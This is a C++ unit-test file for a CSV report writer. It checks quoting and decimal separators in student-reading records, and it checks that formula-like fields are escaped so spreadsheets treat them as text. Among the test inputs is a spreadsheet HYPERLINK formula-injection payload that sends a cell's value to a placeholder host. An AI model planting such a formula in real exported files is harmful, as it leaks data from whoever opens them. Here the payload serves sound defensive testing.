// A csv record field by field, the fields delimited by ',' or ';': the name
// quoted when it must be, S and a as integers, each reading with the chosen
// separator and quoted when the separator needs quotes (the delimiter, or a
// quote, doubled) and the reading has a fraction, and the density and the
// key with the separator too. The readings are those of the generator seeded
// with 1: draws 4 1 7 7 4 for the lengths and 2 1 0 7 4 for the diameters.
#include "CsvField.h"
#include "OutputFormats.h"
#include "StudentReadings.h"

#include <gtest/gtest.h>
#include <string>

namespace {

struct RecordCase {
    const char* what;
    const char* name;
    std::int64_t nameSum;
    bool withKey;
    const char* separator;
    char delimiter;
    const char* record;
};

StudentReadings Student(const RecordCase& c) {
    RandomGenerator generator(1);
    StudentReadings student{c.name, TakeReadings(c.nameSum, generator), {}, {}, {}};
    if (c.withKey) {
        student.key = ComputeAnswerKey(student.readings);
    }
    return student;
}

TEST(CsvRecord, FieldByField) {
    const RecordCase cases[] = {
        {"a comma, as in the Russian locale", "Петров Николай", -313, false, ",", ',',
         "Петров Николай,-313,31,\"31,4\",\"31,1\",\"31,7\",\"31,7\",\"31,4\","
         "\"31,02\",\"31,01\",31,\"31,07\",\"31,04\",\"8,9\"\r\n"},
        {"a comma, with the key", "Петров Николай", -313, true, ",", ',',
         "Петров Николай,-313,31,\"31,4\",\"31,1\",\"31,7\",\"31,7\",\"31,4\","
         "\"31,02\",\"31,01\",31,\"31,07\",\"31,04\",\"8,9\",\"31,46\",\"31,028\",\"211,71\",\r\n"},
        {"a full stop, with the key", "Петров Николай", -313, true, ".", ',',
         "Петров Николай,-313,31,31.4,31.1,31.7,31.7,31.4,31.02,31.01,31,31.07,31.04,8.9,"
         "31.46,31.028,211.71,\r\n"},
        {"a quote, doubled, with the key", "Петров Николай", -313, true, "\"", ',',
         "Петров Николай,-313,31,\"31\"\"4\",\"31\"\"1\",\"31\"\"7\",\"31\"\"7\",\"31\"\"4\","
         "\"31\"\"02\",\"31\"\"01\",31,\"31\"\"07\",\"31\"\"04\",\"8\"\"9\","
         "\"31\"\"46\",\"31\"\"028\",\"211\"\"71\",\r\n"},
        {"a separator of two bytes", "Петров Николай", -313, false, "\u066b", ',',
         "Петров Николай,-313,31,31\u066b4,31\u066b1,31\u066b7,31\u066b7,31\u066b4,"
         "31\u066b02,31\u066b01,31,31\u066b07,31\u066b04,8\u066b9\r\n"},
        {"a name with a comma and quotes", "Smith, \"J\"", 313, false, ".", ',',
         "\"Smith, \"\"J\"\"\",313,31,31.4,31.1,31.7,31.7,31.4,31.02,31.01,31,31.07,31.04,"
         "8.9\r\n"},
        {"a of zero", "\t", 5, false, ",", ',',
         "'\t,5,0,\"0,4\",\"0,1\",\"0,7\",\"0,7\",\"0,4\",\"0,02\",\"0,01\",0,\"0,07\",\"0,04\","
         "\"8,9\"\r\n"},
        // As Russian spreadsheets read csv: a comma left alone.
        {"a comma between semicolons, with the key", "Иванов; Пётр, \"Ё\"", -313, true, ",", ';',
         "\"Иванов; Пётр, \"\"Ё\"\"\";-313;31;31,4;31,1;31,7;31,7;31,4;31,02;31,01;31;31,07;"
         "31,04;8,9;31,46;31,028;211,71;\r\n"},
        {"a semicolon between semicolons", "Петров Николай", -313, false, ";", ';',
         "Петров Николай;-313;31;\"31;4\";\"31;1\";\"31;7\";\"31;7\";\"31;4\";\"31;02\";"
         "\"31;01\";31;\"31;07\";\"31;04\";\"8;9\"\r\n"},
    };
    for (const RecordCase& c : cases) {
        ReportFormatter formatter(OutputFormat::Csv, c.withKey, c.separator, c.delimiter);
        std::string record;
        formatter.add(record, Student(c));
        EXPECT_EQ(record, c.record) << c.what;
    }
}

// What a spreadsheet would run as a formula is written as text; a number
// stays a number.
TEST(CsvField, AFormulaIsWrittenAsText) {
    const struct {
        const char* field;
        char delimiter;
        const char* written;
    } cases[] = {
        {"=1+1", ',', "'=1+1"},
        {"=HYPERLINK(\"http://x/?\"&A1,\"x\")", ',',
         "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\""},
        {"+7 (495) 123", ',', "'+7 (495) 123"},
        {"-2+3", ';', "'-2+3"},
        {"@SUM(A1)", ',', "'@SUM(A1)"},
        {"\tИванов", ',', "'\tИванов"},
        {"\rИванов", ',', "\"'\rИванов\""},
        {"-", ',', "'-"},
        {"--key", ',', "'--key"},
        {"-,5", ';', "'-,5"},
        {"-313", ',', "-313"},
        {"+313", ',', "+313"},
        {"-31,46", ';', "-31,46"},
        {"-31,46", ',', "\"-31,46\""},
        {"-31.46", ',', "-31.46"},
        {"1-2", ',', "1-2"},
        {"'Петров", ',', "'Петров"},
        {"Петров =1", ',', "Петров =1"},
        {"", ',', ""},
    };
    for (const auto& c : cases) {
        std::string out;
        AppendCsvField(out, c.field, c.delimiter);
        EXPECT_EQ(out, c.written) << c.field;
    }
}

} // namespace
